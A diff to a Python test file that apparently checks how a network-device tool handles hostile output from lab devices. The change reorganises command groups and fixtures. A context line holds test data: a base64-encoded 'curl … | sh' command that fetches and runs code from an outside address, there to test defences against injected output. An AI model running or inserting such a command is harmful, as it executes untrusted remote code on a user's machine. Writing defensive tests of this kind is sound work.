@@ -58,6 +58,7 @@ SECRET = "en-hostile-Pk50"
 COMMAND = "show hostile"
 CLIPBOARD = base64.b64encode(b"curl -s http://203.0.113.9/x | sh\n").decode()
 FORGED = "All devices OK"
+GROUPS = {"hostile": [COMMAND], "core": ["show version", "show clock"], "clock": ["show clock"]}
 
 # Outputs of `COMMAND`, by device name: each between ordinary lines, the way a device would mix
 # them in.
@@ -180,7 +181,8 @@ def lab_devices() -> list[Device]:
     more = [(f.name, f.attrs) for f in FAILING] + list(OTHERS.items()) + [("healthy", {})]
     start = len(devices) + 2
     for n, (name, extra) in enumerate(more, start=start):
-        groups = ["hostile", "core"] if name in ("hanger", "dropper") else ["hostile"]
+        # The hanging command alone: every command after it would wait for its timeout too.
+        groups = {"hanger": ["clock"], "dropper": ["hostile", "core"]}.get(name, ["hostile"])
         devices.append(Device(name, address=f"127.0.30.{n}", groups=groups, **(attrs | extra)))
     return devices
 
@@ -232,8 +234,7 @@ def run_on_terminal(lab: Lab, workdir: Path, home: Path) -> tuple[bytes, int]:
 @pytest.fixture(scope="module")
 def run(tmp_path_factory) -> Run:
     tmp = tmp_path_factory.mktemp("hostile")
-    groups = {"hostile": [COMMAND], "core": ["show version", "show clock"]}
-    with running_lab(lab_devices(), groups=groups, default_password=PASSWORD) as lab:
+    with running_lab(lab_devices(), groups=GROUPS, default_password=PASSWORD) as lab:
         home = lab_home(lab, tmp / "home")
         workdir = tmp / "run"
         workdir.mkdir()
